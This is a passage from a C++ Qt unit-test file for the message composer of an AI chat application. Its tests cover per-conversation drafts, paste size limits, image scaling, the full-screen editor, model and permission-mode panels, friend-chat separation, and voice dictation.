        if (!containerGoes)
            EXPECT_TRUE(waitUntil([&] { return own->read(composerDraftProvider(agent->id))->value() == QStringLiteral("keep me"); }));
    }
}

// Another project opened over the unsaved conversation keeps what was typed there, its long
// paste included, to be sent in the new project.
TEST_F(CommandBarTest, TheUnsavedConversationKeepsItsTextWhenTheProjectChanges)
{
    // The empty id is the key of the not yet created conversation, so its draft and its pastes are
    // stored under an empty key.
    agent->id = QString();
    Q_EMIT agent->changed();
    const QString paste(900, QLatin1Char('p'));
    type("plan the move ");
    bar->insertPastedText(paste);
    const QString typed = bar->text();
    // Only the project signal comes, with the id still empty: the user stays in the new
    // conversation, so the text moves along. When the id changes as well, the composer takes the
    // text of the conversation it lands on.
    Q_EMIT agent->projectChanged();
    EXPECT_EQ(bar->text(), typed);
    sendAndWait();
    EXPECT_EQ(agent->sent.last().text, "plan the move " + paste);
    EXPECT_TRUE(container.read(pastedTextRefsProvider(QString()))->value().isEmpty()) << "no paste record outlives its text";
}

// A paste past the limit is refused whole and said so; one at the limit is kept whole.
TEST_F(CommandBarTest, APastePastTheLimitIsRefusedAndTheComposerKeepsItsText)
{
    type("keep this ");
    // One character over the limit. admitEnteredText compares with "greater than", so this is
    // refused before the paste map or the text is changed, while the paste of exactly the limit
    // further down is taken and collapsed.
    bar->insertPastedText(QString(kPastedTextMaxLength + 1, QLatin1Char('y')));
    EXPECT_EQ(bar->text(), "keep this ");
    ASSERT_NE(AppToast::current(), nullptr);
    EXPECT_TRUE(AppToast::current()->message().startsWith("The pasted text is too long")) << AppToast::current()->message().toStdString();
    // Taken down so that the toast of the refused paste does not stay up for a later check.
    AppToast::dismiss();
    bar->insertPastedText(QString(kPastedTextMaxLength, QLatin1Char('y')));
    EXPECT_EQ(bar->text(), "keep this [Pasted text #1]");
}

// Long pastes of wide characters pile up in the stored draft: the one that would make it larger
// than a stored draft may be is refused, and what was taken reads back after a restart.
TEST_F(CommandBarTest, PastesStopBeforeTheStoredDraftGrowsPastWhatARestartReads)
{
    QTemporaryDir dir;
    std::shared_ptr<ComposerDraftStore> drafts = container.read(composerDraftStoreProvider);
    // Gives the container's store a real folder, so the draft is written to disk and a second
    // store can read it back.
    drafts->openFolder(dir.path());
    // One such character is a single unit of a QString but three bytes in UTF-8. That is the worst
    // case that admitEnteredText counts on when it adds 3 * size to the bytes already stored.
    const QString wide(kPastedTextMaxLength, QChar(0x6F22));
    int taken = 0;
    // The loop ends at the first toast. The bound just keeps it finite, and the check after it
    // fails if no paste was refused by then.
    for (int i = 0; i < 23 && !AppToast::current(); ++i) {
        bar->insertPastedText(wide);
        if (!AppToast::current())
            ++taken;
    }
    ASSERT_NE(AppToast::current(), nullptr) << "every paste was taken";
    EXPECT_TRUE(AppToast::current()->message().startsWith("The draft is too large")) << AppToast::current()->message().toStdString();
    AppToast::dismiss();
    EXPECT_GT(taken, 0);
    // A refused paste returns before it is given a number, so the map holds exactly the pastes
    // that were taken.
    EXPECT_EQ(container.read(pastedTextRefsProvider(agent->id))->value().size(), taken);
    // Writes the pending draft out before the second store opens the same folder; that store sees
    // the files alone and so stands for the application after a restart.
    drafts->flush();
    ComposerDraftStore restarted;
    restarted.openFolder(dir.path());
    EXPECT_EQ(restarted.record(agent->id).pastes.size(), taken);
    EXPECT_EQ(restarted.record(agent->id).text, bar->text());
}

// A copied image larger than one decoded image may be reaches the conversation scaled within
// the pixel budget, as PNG; a null one attaches nothing.
TEST_F(CommandBarTest, APastedImageIsScaledIntoThePixelBudget)
{
    // Offers an image and neither text nor files. Those are looked at first, so they have to be
    // empty for the paste to come down to the image.
    struct ImageClipboard final : ComposerClipboard {
        QImage held;
        QString text() override { return {}; }
        QStringList files() override { return {}; }
        QImage image() override { return held; }
    };
    QList<QByteArray> attached;
    CommandBarOptions options;
    // Two steps, as the composer uses it: this is called when the paste is read, and the function
    // it returns gets the PNG bytes later, after the encoding on a worker.
    options.onImagePasted = [&attached] {
        return std::function<Task<void>(QByteArray)>([&attached](QByteArray bytes) -> Task<void> {
            attached << bytes;
            co_return;
        });
    };
    open(std::move(options));
    auto clipboard = std::make_shared<ImageClipboard>();
    // 6000 by 3000 is 18 million pixels, with sides in the ratio 2 to 1, which the last check
    // looks for again.
    clipboard->held = QImage(6000, 3000, QImage::Format_RGB32);
    clipboard->held.fill(Qt::darkGreen);
    bar->setClipboard(clipboard);
    key(Qt::Key_V, Qt::ControlModifier);
    // A longer limit than the other waits have, since a picture of this size has to be scaled and
    // encoded first.
    ASSERT_TRUE(waitUntil([&] { return !attached.isEmpty(); }, 30000));
    QImage got;
    ASSERT_TRUE(got.loadFromData(attached.first(), "PNG"));
    // Multiplied in 64 bits, so the product cannot overflow whatever size comes back. The ratio
    // below gets a small tolerance because scaled sides are rounded to whole pixels.
    EXPECT_LE(qint64(got.width()) * got.height(), kImageMaxDecodedPixels);
    EXPECT_NEAR(double(got.width()) / got.height(), 2.0, 0.01) << "the aspect is kept";
}

TEST_F(CommandBarTest, PastesCollapseLongTextStripChipCharactersAndComeOncePerBurst)
{
    // The chip character does not count: stripped, it leaves 801 characters, still over the inline
    // limit, so the paste collapses. The stored paste is checked below to be those 801 letters.
    QGuiApplication::clipboard()->setText(QString(801, QLatin1Char('a')) + QChar(kSlashSentinel));
    key(Qt::Key_V, Qt::ControlModifier);
    ASSERT_TRUE(waitUntil([&] { return !bar->text().isEmpty(); }));
    EXPECT_EQ(bar->text(), "[Pasted text #1]");
    // handlePasteIntent drops a paste that comes less than 400 ms after the last accepted one. The
    // dropped one does not restart that time, so the wait of 400 ms further down is enough for the
    // next paste to count.
    key(Qt::Key_V, Qt::ControlModifier);
    QTest::qWait(50);
    EXPECT_EQ(bar->text(), "[Pasted text #1]") << "a second paste within 400 ms is dropped";
    EXPECT_EQ(container.read(pastedTextRefsProvider("c1"))->value().value(1), QString(801, QLatin1Char('a')));

    QTest::qWait(400);
    QGuiApplication::clipboard()->setText(QString::fromUtf8("é") + QChar(kImageSentinel) + "\tz");
    key(Qt::Key_V, Qt::ControlModifier);
    ASSERT_TRUE(waitUntil([&] { return bar->text().endsWith("z"); }));
    // The short paste goes in as text right behind the placeholder: the chip character is stripped
    // and the tab becomes four spaces. With no image chip in the text, the pending images stay
    // empty.
    EXPECT_EQ(bar->text(), QString::fromUtf8("[Pasted text #1]é    z"));
    EXPECT_TRUE(refs().value().isEmpty());
    sendAndWait();
    EXPECT_EQ(agent->sent.last().text, QString(801, QLatin1Char('a')) + QString::fromUtf8("é    z"));
}

TEST_F(CommandBarTest, CopiedFilesGoToTheHostAndTheirTextStaysOut)
{
    QTemporaryDir dir;
    // The file has to exist, since only existing local files are handed over; being empty does not
    // matter because nothing here reads it.
    const QString png = dir.filePath("shot.png");
    QFile f(png);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.close();
    QStringList handed;
    CommandBarOptions options;
    options.onFilesPasted = [&](QStringList paths) -> Task<void> {
        handed = paths;
        co_return;
    };
    open(options);
    // The clipboard holds plain text with two paths. The first is an image file that exists, so it
    // goes to the host as a file. The second is no image path, so it stays as text and is what
    // appears in the composer.
    QGuiApplication::clipboard()->setText(png + " D:\\notes.txt");
    bar->handlePasteIntent();
    ASSERT_TRUE(waitUntil([&] { return !handed.isEmpty(); }));
    EXPECT_EQ(handed, QStringList{png});
    ASSERT_TRUE(waitUntil([&] { return !bar->text().isEmpty(); }));
    EXPECT_EQ(bar->text(), "D:\\notes.txt");
}

// Leaving the chat for another page (settings, a plant page) replaces it, composer and all; what
// was typed, its chips and long pastes included, is in the composer of the chat shown again, for
// a stored conversation and for a new one alike. A sent text does not come back; a friend chat's
// composer keeps its own text apart from the AI chat's.
TEST_F(CommandBarTest, TextTypedBeforeTheChatPageIsReplacedIsInTheNextComposer)
{
    // A stored conversation and the not yet created one, whose key is the empty string.
    for (const QString& id : {QStringLiteral("c1"), QString()}) {
        SCOPED_TRACE(id.toStdString());
        agent->id = id;
        open({});
        type("half a thought");
        attachImage(2);
        bar->insertPastedText(QString(900, QLatin1Char('p')));
        const QString typed = bar->text();
        // A second bar over the same container, which is all that is left of the first one. Text,
        // image and paste therefore have to come from the shared state, and the send after it
        // shows that chip and placeholder still open to the right things.
        open({});
        EXPECT_EQ(bar->text().toStdString(), typed.toStdString());
        EXPECT_EQ(refs().value(), QList<ChatImageRef>{image(2)});
        sendAndWait();
        EXPECT_EQ(agent->sent.last().text.toStdString(), "half a thought [Image #2]" + std::string(900, 'p'));
        open({});
        EXPECT_EQ(bar->text().toStdString(), "") << "a sent text is not a draft";
    }

    agent->id = QStringLiteral("c1");
    open({});
    type("for the AI");
    CommandBarOptions friendChat;
    friendChat.onSend = [](QString) -> Task<void> { co_return; };
    // A key of its own is what keeps the two composers apart: the container is the same, and the
    // agent's conversation is still c1 underneath.
    friendChat.draftKey = QStringLiteral("friend:f1");
    open(friendChat);
    EXPECT_EQ(bar->text().toStdString(), "");
    type("for a friend");
    open({});
    EXPECT_EQ(bar->text().toStdString(), "for the AI");
    open(friendChat);
    EXPECT_EQ(bar->text().toStdString(), "for a friend");
}

// The friend chat composer sits on the same agent and container as the AI chat. This loads the
// agent with a running turn, a queued prompt and a stored paste, then checks that keys, chips and
// pastes in the friend chat leave all of them alone.
TEST_F(CommandBarTest, TheFriendChatComposerNeverActsOnTheAiConversation)
{
    QStringList friendSent;
    CommandBarOptions options;
    options.onSend = [&](QString text) -> Task<void> {
        friendSent << text;
        co_return;
    };
    // The bar no longer follows the pending attachment lists, so the image added further down gets
    // no chip even though it is pending for c1.
    options.syncAttachments = false;
    open(options);
    agent->busy = true;
    agent->queue.enqueue(QueuedCommand{CommandMode::prompt, QStringLiteral("queued for the agent")});
    // Takes number 1 in the map of c1. The friend chat's own paste gets number 1 as well, which
    // shows that it is numbered in another map.
    container.read(pastedTextRefsProvider("c1"))->set({{1, "the agent's paste"}});

    // Outside agent mode handleKey returns before it reaches popQueued and handleArrowUp, so
    // neither the cancel nor the recall can happen.
    key(Qt::Key_Escape);
    key(Qt::Key_Up);
    EXPECT_EQ(agent->cancels, 0);
    EXPECT_TRUE(agent->queue.hasEditableCommands());
    EXPECT_FALSE(bar->stopButton()->isVisibleTo(window.get()));
    EXPECT_TRUE(window->findChild<QToolButton*>("emoji-button")->isVisibleTo(window.get()));

    type("/re");
    EXPECT_FALSE(bar->slashPanelShown()) << "no slash commands in the friend chat";
    type("!ls");
    EXPECT_FALSE(bar->bashGhost());
    attachImage(7);
    EXPECT_FALSE(bar->text().contains(I_));

    bar->input()->clear();
    bar->insertPastedText(QString(900, QLatin1Char('f')));
    EXPECT_EQ(bar->text(), "[Pasted text #1]");
    key(Qt::Key_Return);
    ASSERT_TRUE(waitUntil([&] { return !friendSent.isEmpty(); }));
    // The friend receives the whole paste, not the placeholder: pastes are expanded in send()
    // before the delivery splits into friend and agent.
    EXPECT_EQ(friendSent.last(), QString(900, QLatin1Char('f')));
    EXPECT_EQ(container.read(pastedTextRefsProvider("c1"))->value().value(1), "the agent's paste") << "the two maps stay apart";
    EXPECT_TRUE(agent->sent.isEmpty());
}

TEST_F(CommandBarTest, CardLayoutStopButtonAndSignalsFromElsewhere)
{
    // The two widths lie on either side of the boundary: 600 is the first width that counts as
    // wide.
    open({}, 599);
    EXPECT_FALSE(bar->wideLayout());
    open({}, 600);
    EXPECT_TRUE(bar->wideLayout());
    EXPECT_FALSE(bar->stopButton()->isEnabled()) << "idle: nothing to stop";
    agent->busy = true;
    // busy is a plain field of the test agent, so the bar learns of the change from this signal.
    Q_EMIT agent->changed();
    EXPECT_TRUE(bar->stopButton()->isEnabled());
    QTest::mouseClick(bar->stopButton(), Qt::LeftButton);
    EXPECT_EQ(agent->cancels, 1);

    container.read(pendingComposerAppendProvider).set(QStringLiteral("appended"));
    EXPECT_EQ(bar->text(), "appended");
    // appendText puts a space between the old text and the new unless the old one is empty or ends
    // in a space or a line break. That is why the first append has no space before it and the
    // second has one.
    container.read(pendingComposerAppendProvider).set(QStringLiteral("more"));
    EXPECT_EQ(bar->text(), "appended more");
    // Handed over while no bar is shown (the main page is being rebuilt): the bar shown next
    // takes it, once.
    bar->hide();
    container.read(pendingComposerAppendProvider).set(QStringLiteral("later"));
    EXPECT_EQ(bar->text(), "appended more");
    bar->show();
    EXPECT_EQ(bar->text(), "appended more later");
    EXPECT_FALSE(container.read(pendingComposerAppendProvider).value());

    // The reference is pending before the text arrives, so the "[Image #9]" in that text finds its
    // image and becomes a chip. The provider is emptied once the bar has taken the text, so it is
    // not put in twice.
    refs().set({image(9)});
    container.read(pendingInputProvider("c1")).set(QStringLiteral("rewound [Image #9]"));
    EXPECT_EQ(bar->text(), "rewound " + I_);
    EXPECT_FALSE(container.read(pendingInputProvider("c1")).value());

    // Switching conversations keeps each one's draft.
    agent->id = QStringLiteral("c2");
    Q_EMIT agent->changed();
    EXPECT_EQ(bar->text(), "");
    type("second");
    agent->id = QStringLiteral("c1");
    Q_EMIT agent->changed();
    EXPECT_EQ(bar->text(), "rewound " + I_);
    EXPECT_EQ(refs().value(), QList<ChatImageRef>{image(9)});

    // Clearing the text also drops the chip of image(9) and its entry, so at the end image(2) is
    // the only one left in c1.
    bar->input()->clear();
    type(QString(30, QLatin1Char('w')) + " " + QString(30, QLatin1Char('w')));
    EXPECT_FALSE(bar->expandButton()->isVisibleTo(window.get()));
    type(" " + QString(400, QLatin1Char('w')));
    EXPECT_TRUE(bar->expandButton()->isVisibleTo(window.get())) << "three wrapped lines offer the full-screen composer";
    QTest::mouseClick(window->findChild<QToolButton*>("plus-button"), Qt::LeftButton);
    EXPECT_TRUE(bar->input()->isReadOnly());
    EXPECT_FALSE(bar->expandButton()->isVisibleTo(window.get()));
    auto& tick = *container.read(commandBarDismissTickProvider);
    // The value itself means nothing; the change is the signal, so adding one to whatever is there
    // raises it.
    tick.set(tick.value() + 1);
    EXPECT_FALSE(bar->plusPanelShown());

    attachImage(2);
    const QString typed = bar->text();
    // As the application tells it: the project, then the page moves to a new conversation.
    Q_EMIT agent->projectChanged();
    // The id changes together with the project, so the composer shows the new conversation's empty
    // draft, while text and image of c1 stay stored under c1 and come back with it.
    agent->id = QString();
    Q_EMIT agent->changed();
    EXPECT_EQ(bar->text(), "");
    EXPECT_TRUE(refs().value().isEmpty()) << "another project starts with an empty composer";
    agent->id = QStringLiteral("c1");
    Q_EMIT agent->changed();
    EXPECT_EQ(bar->text(), typed) << "the conversation left keeps its draft";
    EXPECT_EQ(refs().value(), QList<ChatImageRef>{image(2)});
}

// What is typed in the full-screen editor stays with the draft it was opened from, whatever
// happens to the composer while it is open: another conversation shown (and a long paste made
// after it), the composer gone, the window gone, or a send that failed meanwhile coming back.
TEST_F(CommandBarTest, TheFullScreenEditorsTextStaysWithTheDraftItWasOpenedFrom)
{
    enum class Meanwhile { otherConversation, pasteAfterOtherConversation, composerGone, windowGone, failedSendBack };
    // The line break makes the placeholder count lines: one break gives "[Pasted text #1 +1
    // lines]", where a paste of a single line shows no count.
    const QString longText = QString(900, QLatin1Char('x')) + QStringLiteral("\nend of the pasted log");
    for (const Meanwhile meanwhile : {Meanwhile::otherConversation, Meanwhile::pasteAfterOtherConversation, Meanwhile::composerGone,
                                      Meanwhile::windowGone, Meanwhile::failedSendBack}) {
        SCOPED_TRACE(int(meanwhile));
        open({});
        const QString first = agent->id;
        // A draft that must stay as it is in each round. If the editor's text went to the
        // conversation on screen instead of the one it was opened from, this is where it would
        // show.
        container.read(composerDraftProvider(QStringLiteral("c-other")))->set(QStringLiteral("other draft"));
        bar->input()->insertPlainText(QStringLiteral("begun"));
        QTest::mouseClick(bar->expandButton(), Qt::LeftButton);
        FullScreenComposerPage* page = nullptr;
        ASSERT_TRUE(waitUntil([&] { return (page = window->findChild<FullScreenComposerPage*>()) != nullptr; }));
        QTest::keyClick(page->editor(), Qt::Key_End, Qt::ControlModifier);
        QTest::keyClicks(page->editor(), " and finished");
        switch (meanwhile) {
        case Meanwhile::otherConversation:
            agent->id = QStringLiteral("c-other");
            Q_EMIT agent->changed();
            break;
        case Meanwhile::pasteAfterOtherConversation:
            agent->id = QStringLiteral("c-other");
            Q_EMIT agent->changed();
            // The paste is made in the editor after the composer has moved on. Its number and its
            // text have to go into the paste map of the first conversation, because the
            // placeholder ends up in that draft.
            QGuiApplication::clipboard()->setText(longText);
            QTest::keyClick(page->editor(), Qt::Key_V, Qt::ControlModifier);
            ASSERT_TRUE(page->editor()->toPlainText().endsWith(QStringLiteral("[Pasted text #1 +1 lines]")));
            break;
        case Meanwhile::composerGone:
            bar.reset();
            break;
        // The window owns the bar as its child, so the unique_ptr gives it up first; otherwise the
        // next open() would delete it a second time.
        case Meanwhile::windowGone:
            (void)bar.release(); // the window's child: it goes with the window
            window.reset();
            break;
        case Meanwhile::failedSendBack:
            // Given back in front of what the composer holds, then one more key in the editor.
            bar->input()->setPlainText(QStringLiteral("failed prompt\n") + bar->text());
            QTest::keyClicks(page->editor(), ".");
            break;
        }
        // The page is a child of the window and is gone with it, so there is no editor left to
        // close in that round.
        if (meanwhile != Meanwhile::windowGone)
            QTest::keyClick(page->editor(), Qt::Key_Escape);
        const QString kept = container.read(composerDraftProvider(first))->value();
        if (meanwhile == Meanwhile::failedSendBack) {
            // The text given back stays in front and the editor's edits follow it, the last "."
            // included: closing the editor must not overwrite what arrived in the composer after
            // it was opened.
            ASSERT_TRUE(waitUntil([&] { return bar->text() == QStringLiteral("failed prompt\nbegun and finished."); })) << bar->text().toStdString();
        } else if (meanwhile == Meanwhile::pasteAfterOtherConversation) {
            // What Enter sends from that draft is what the editor showed, its paste included.
            EXPECT_EQ(expandPastedTextRefs(kept, container.read(pastedTextRefsProvider(first))->value()),
                      QStringLiteral("begun and finished") + longText);
            EXPECT_TRUE(container.read(pastedTextRefsProvider(QStringLiteral("c-other")))->value().isEmpty());
            container.read(pastedTextRefsProvider(first))->set({});
        } else {
            ASSERT_TRUE(waitUntil([&] { return container.read(composerDraftProvider(first))->value() == QStringLiteral("begun and finished"); }))
                << kept.toStdString();
        }
        EXPECT_EQ(container.read(composerDraftProvider(QStringLiteral("c-other")))->value(), QStringLiteral("other draft"));
        if (meanwhile == Meanwhile::otherConversation || meanwhile == Meanwhile::pasteAfterOtherConversation)
            EXPECT_EQ(bar->text(), QStringLiteral("other draft")) << "the composer shows the other conversation's own draft";
        // Sets the conversation and its draft back, so each round starts from an empty composer on
        // the same id.
        agent->id = first;
        container.read(composerDraftProvider(first))->set(QString());
    }
}

TEST_F(CommandBarTest, DocksOpenOneAtATimeAndTheFullScreenEditorHandsTheTextBack)
{
    int cycles = 0;
    CommandBarOptions options;
    options.onCyclePermissionMode = [&cycles]() -> Task<void> {
        ++cycles;
        co_return;
    };
    options.currentPermissionMode = [] { return std::optional(PermissionMode::acceptEdits); };
    int photos = 0;
    options.plusActions = {{QIcon(), QStringLiteral("Photos"), [&photos] { ++photos; }}};
    QString selectedModel = QStringLiteral("m:a");
    options.models = [] { return QList<AiModel>{model("m:a", "Alpha"), model("m:b", "Beta ✦")}; };
    options.selectedModelId = [&selectedModel] { return std::optional(selectedModel); };
    options.selectModel = [&selectedModel](AiModel m) -> Task<void> {
        selectedModel = m.id;
        co_return;
    };
    open(std::move(options));
    const QString draft = "héllo wörld 👋 " + QString(400, QLatin1Char('w'));
    // Typed keys are ASCII only: the Unicode draft goes in as one insertion.
    bar->input()->insertPlainText(draft);
    QTextCursor c = bar->input()->textCursor();
    // Selects from 2 to 5, with the anchor before the caret. Both ends are checked after the
    // panels have closed, so losing the selection and keeping the caret alone would fail too.
    c.setPosition(2);
    c.setPosition(5, QTextCursor::KeepAnchor);
    bar->input()->setTextCursor(c);

    auto* plus = window->findChild<QToolButton*>("plus-button");
    QTest::mouseClick(plus, Qt::LeftButton);
    EXPECT_TRUE(bar->plusPanelShown());
    EXPECT_TRUE(bar->input()->isReadOnly());
    // The model list opens while the grid is still open: the docks share one place, so the click
    // swaps them instead of stacking them. The second click on the same button closes the list and
    // makes the field editable again.
    QTest::mouseClick(window->findChild<QToolButton*>("model-button"), Qt::LeftButton);
    EXPECT_TRUE(bar->docks().modelPanelOpen());
    EXPECT_FALSE(bar->plusPanelShown()) << "opening the model list closes the grid";
    ASSERT_NE(window->findChild<ModelDockPanel*>(), nullptr);
    EXPECT_TRUE(window->findChild<AppSelectionRow*>("m:a")->isSelected());
    QTest::mouseClick(window->findChild<QToolButton*>("model-button"), Qt::LeftButton);
    EXPECT_FALSE(bar->docks().anyOpen());
    EXPECT_FALSE(bar->input()->isReadOnly());
    // Runs the events still waiting after the close before the selection is looked at.
    QCoreApplication::processEvents();
    EXPECT_EQ(bar->input()->textCursor().anchor(), 2);
    EXPECT_EQ(bar->input()->textCursor().position(), 5) << "the caret comes back where it was";

    // Qt reports Shift+Tab as Key_Backtab with the Shift modifier, so this is the press a real
    // keyboard gives.
    key(Qt::Key_Backtab, Qt::ShiftModifier);
    ASSERT_TRUE(waitUntil([&] { return cycles == 1; }));
    EXPECT_EQ(bar->text(), draft) << "Shift+Tab never reaches the text";

    QTest::mouseClick(plus, Qt::LeftButton);
    // The grid holds the input, so the press changes nothing. cycles stays at 1, which the count
    // of 2 expected from the full-screen editor later builds on.
    key(Qt::Key_Backtab, Qt::ShiftModifier);
    QCoreApplication::processEvents();
    EXPECT_EQ(cycles, 1) << "no cycle while the grid holds the input";
    auto* tile = window->findChild<QToolButton*>("plus-action-Photos");
    ASSERT_TRUE(tile && tile->isVisible());
    QTest::mouseClick(tile, Qt::LeftButton);
    EXPECT_EQ(photos, 1);
    EXPECT_FALSE(bar->plusPanelShown()) << "a picked tile closes the grid";
    EXPECT_FALSE(bar->input()->isReadOnly());

    ASSERT_TRUE(bar->expandButton()->isVisibleTo(window.get()));
    QTest::mouseClick(bar->expandButton(), Qt::LeftButton);
    FullScreenComposerPage* page = nullptr;
    ASSERT_TRUE(waitUntil([&] { return (page = window->findChild<FullScreenComposerPage*>()) != nullptr; }));
    EXPECT_EQ(page->editor()->toPlainText(), draft);
    QTest::keyClick(page->editor(), Qt::Key_Backtab, Qt::ShiftModifier);
    ASSERT_TRUE(waitUntil([&] { return cycles == 2; }));
    // Once the composer shows another conversation, the editor's Shift+Tab changes nothing.
    const QString shown = agent->id;
    // The editor belongs to the draft it was opened from. While the composer shows another
    // conversation, a cycle would change the mode of the wrong one, so the count stays at 2; after
    // the switch back the editor goes on as before.
    agent->id = QStringLiteral("c-elsewhere");
    Q_EMIT agent->changed();
    QTest::keyClick(page->editor(), Qt::Key_Backtab, Qt::ShiftModifier);
    QCoreApplication::processEvents();
    EXPECT_EQ(cycles, 2);
    agent->id = shown;
    Q_EMIT agent->changed();
    QTest::keyClick(page->editor(), Qt::Key_End, Qt::ControlModifier);
    QTest::keyClicks(page->editor(), " more");
    QTest::keyClick(page->editor(), Qt::Key_Escape);
    ASSERT_TRUE(waitUntil([&] { return bar->text() == draft + " more"; }));

    QTest::mouseClick(window->findChild<QToolButton*>("model-button"), Qt::LeftButton);
    QTest::mouseClick(window->findChild<AppSelectionRow*>("m:b"), Qt::LeftButton);
    ASSERT_TRUE(waitUntil([&] { return AppToast::current() != nullptr; }));
    EXPECT_EQ(selectedModel, "m:b");
    EXPECT_EQ(AppToast::current()->message(), "Switched to Beta ✦");
    AppToast::dismiss();
    EXPECT_FALSE(bar->docks().anyOpen());
    // Delivers the pending deletion of the closed list; the wait then covers the time its fade
    // still takes.
    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    EXPECT_TRUE(waitUntil([&] { return window->findChild<ModelDockPanel*>() == nullptr; })) << "the closed list is gone once faded";

    // The friend chat has no permission modes nor models: Shift+Tab does nothing there.
    CommandBarOptions friendChat;
    // Setting onSend is what makes this a friend chat. The cycle callback is given on purpose, so
    // the unchanged count shows that the bar does not call it there.
    friendChat.onSend = [](QString) -> Task<void> { co_return; };
    friendChat.onCyclePermissionMode = [&cycles]() -> Task<void> {
        ++cycles;
        co_return;
    };
    open(std::move(friendChat));
    EXPECT_FALSE(window->findChild<QToolButton*>("model-button")->isVisibleTo(window.get()));
    key(Qt::Key_Backtab, Qt::ShiftModifier);
    QCoreApplication::processEvents();
    EXPECT_EQ(cycles, 2);
}

// The product's own recogniser on a system without a speech service: the press says so in the
// interface language and never shows the input as recording.
TEST_F(CommandBarTest, HoldToDictateSaysAtThePressThatThisSystemHasNoSpeechInput)
{
    // Puts the platform's recogniser in place, because the backend is shared and may still hold
    // the one from an earlier test. Where the platform does have a speech service the test is
    // skipped, as the refusal cannot be seen there.
    SystemSpeechDictationBackend::instance().setRecognizer(createPlatformSpeechRecognizer());
    if (SystemSpeechDictationBackend::instance().available())
        GTEST_SKIP() << "this system has a speech service";
    const auto chinese = test::chineseUntilDone();
    bar->input()->setPlainText(QStringLiteral("kept"));
    test::runTask(bar->dictation().startDictation());
    EXPECT_FALSE(bar->dictation().isRecording());
    EXPECT_EQ(bar->dictation().phase(), DictationPhase::idle);
    ASSERT_NE(AppToast::current(), nullptr);
    EXPECT_EQ(AppToast::current()->message(), QStringLiteral("此系统不支持语音输入。"));
    // The release that follows the refused press. No recording was begun, so it must neither touch
    // the text nor replace the first toast.
    test::runTask(bar->dictation().stopDictation());
    EXPECT_EQ(bar->text(), QStringLiteral("kept"));
    EXPECT_EQ(AppToast::current()->message(), QStringLiteral("此系统不支持语音输入。")) << "no second toast blames the microphone";
}

// A hold is offered only where a recogniser can listen: elsewhere a still press is just a press,
// with no toast each time.
TEST_F(CommandBarTest, TheHoldToDictateIsOfferedOnlyWhereSpeechInputExists)
{
    auto* hold = bar->findChild<HoldToDictateRegion*>();
    ASSERT_NE(hold, nullptr);
    const struct {
        const char* name;
        std::function<std::unique_ptr<SpeechRecognizer>()> make;
        bool offered;
    } cases[] = {
        {"no speech service", [] { return std::make_unique<NoSpeechRecognizer>(); }, false},
        {"a recogniser", [] { return std::make_unique<ScriptedSpeechRecognizer>(); }, true},
    };
    for (const auto& c : cases) {
        // Swaps the recogniser of the shared backend. The bar is not told of it, so the text
        // change in the next step makes it check again whether a hold can be offered.
        SystemSpeechDictationBackend::instance().setRecognizer(c.make());
        bar->input()->setPlainText(QString::fromLatin1(c.name)); // the bar looks again
        QCoreApplication::processEvents();
        EXPECT_EQ(hold->isEnabled(), c.offered) << c.name;
    }
}

TEST_F(CommandBarTest, DictationWritesIntoTheInputAndKeepsTheDocksShutWhileRecording)
{
    auto owned = std::make_unique<ScriptedSpeechRecognizer>();
    // The backend takes ownership in the next step; the reference keeps access to the script for
    // sending results by hand.
    ScriptedSpeechRecognizer& recognizer = *owned;
    SystemSpeechDictationBackend::instance().setRecognizer(std::move(owned));
    bar->input()->setPlainText(QStringLiteral("café "));
    bar->input()->moveCursor(QTextCursor::End);

    // An unfinished input-method composition is not dictated over.
    QInputMethodEvent composing(QStringLiteral("にほ"), {});
    QCoreApplication::sendEvent(bar->input(), &composing);
    test::runTask(bar->dictation().startDictation());
    EXPECT_FALSE(bar->dictation().isRecording());
    ASSERT_NE(AppToast::current(), nullptr);
    EXPECT_EQ(AppToast::current()->message(), QStringLiteral("Finish composing text before holding to dictate"));
    QInputMethodEvent committed(QString(), {});
    QCoreApplication::sendEvent(bar->input(), &committed);

    test::runTask(bar->dictation().startDictation());
    ASSERT_TRUE(bar->dictation().isRecording());
    // A dock would take the input over while words are being written into it, so the button does
    // nothing during a recording. After the stop the same click opens the grid.
    bar->findChild<QToolButton*>("plus-button")->click();
    EXPECT_FALSE(bar->docks().plusPanelOpen());
    // An interim result already shows in the text, placed at the caret after "café ". The stop
    // keeps it, although no final result followed.
    recognizer.emitResult(QStringLiteral("über alles"), false);
    EXPECT_EQ(bar->text(), QStringLiteral("café über alles"));
    test::runTask(bar->dictation().stopDictation());
    EXPECT_FALSE(bar->dictation().isRecording());
    EXPECT_EQ(bar->text(), QStringLiteral("café über alles"));

    bar->findChild<QToolButton*>("plus-button")->click();
    EXPECT_TRUE(bar->docks().plusPanelOpen());
    bar->docks().returnToKeyboard();

    // A project switch ends the dictation: words heard after it never reach the new project's
    // empty composer.
    bar->input()->clear();
    test::runTask(bar->dictation().startDictation());
    ASSERT_TRUE(bar->dictation().isRecording());
    Q_EMIT agent->projectChanged();
    // The recogniser still delivers after the switch, as a real one may. The dictation has been
    // ended by then, so the words must not appear.
    recognizer.emitResult(QStringLiteral("late words"), false);
    EXPECT_EQ(bar->text(), QString());
    EXPECT_TRUE(waitUntil([&] { return bar->dictation().phase() == DictationPhase::idle; }));
}

// What the user sees of the indicator: the centre is the microphone's body; the ring leaves it
// empty and is green around it.
struct IndicatorLook {
    bool greenCentre = false;
    bool greenAround = false;
};

IndicatorLook lookOf(QWidget* indicator)
{
    const QImage image = indicator->grab().toImage();
    // A wide range for green, so that softened edges and small shifts of shade still count while
    // grey and white do not.
    const auto green = [](QRgb px) { return qGreen(px) > 150 && qRed(px) < 120 && qBlue(px) < 140; };
    IndicatorLook look;
    look.greenCentre = green(image.pixel(image.width() / 2, image.height() / 2 - 3));
    const QPointF c(image.width() / 2.0, image.height() / 2.0);
    // Takes 36 points, ten degrees apart, on a circle of radius 8 around the middle. One green
    // point is enough, because a turning ring may cover just part of the circle at the moment of
    // the picture.
    for (int deg = 0; deg < 360; deg += 10) {
        const double a = qDegreesToRadians(double(deg));
        if (green(image.pixel(QPoint(int(c.x() + 8 * std::cos(a)), int(c.y() + 8 * std::sin(a))))))
            look.greenAround = true;
    }
    return look;
}

// Records the state of the bar at each phase of a real press, hold and release, and compares it
// afterwards with a table. Recording in the signal catches phases that may be over before a wait
// would look at them.
TEST_F(CommandBarTest, WhileDictatingTheIndicatorTakesTheModelButtonsPlaceAndTellsEachPhase)
{
    CommandBarOptions options;
